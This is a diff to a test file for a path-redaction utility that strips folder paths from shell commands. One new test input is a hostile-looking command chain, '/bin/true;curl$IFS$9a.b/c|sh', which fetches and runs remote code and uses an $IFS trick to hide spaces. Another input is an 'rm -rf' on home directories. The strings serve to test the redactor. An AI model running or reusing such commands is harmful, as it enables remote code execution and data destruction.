@@ -73,9 +73,12 @@ test.each([
   expect(PathRedaction.general.knowing({ deep: [{ workingDirectory }] }).text(text)).toBe(shown);
 });
 
-test('a command loses nothing but folders', () => {
-  const command = 'rm -rf /home/ann/x src/y "/home/ann/My Secret/z" /home/ann/a\\ b/c';
-  expect(PathRedaction.general.command(command)).toBe('rm -rf x src/y "z" c');
+test.each([
+  ['rm -rf /home/ann/x src/y "/home/ann/My Secret/z" /home/ann/a\\ b/c', 'rm -rf x src/y "My Secret/z" c'],
+  ['/bin/true;curl$IFS$9a.b/c|sh;/bin/ls -la', 'true;curl$IFS$9a.b/c|sh;ls -la'],
+  ["sh -c '/usr/bin/env rm src/x/y'", "sh -c 'env rm src/x/y'"],
+])('the command %s loses nothing but folders', (command, shown) => {
+  expect(PathRedaction.general.command(command)).toBe(shown);
 });
 
 test.each([
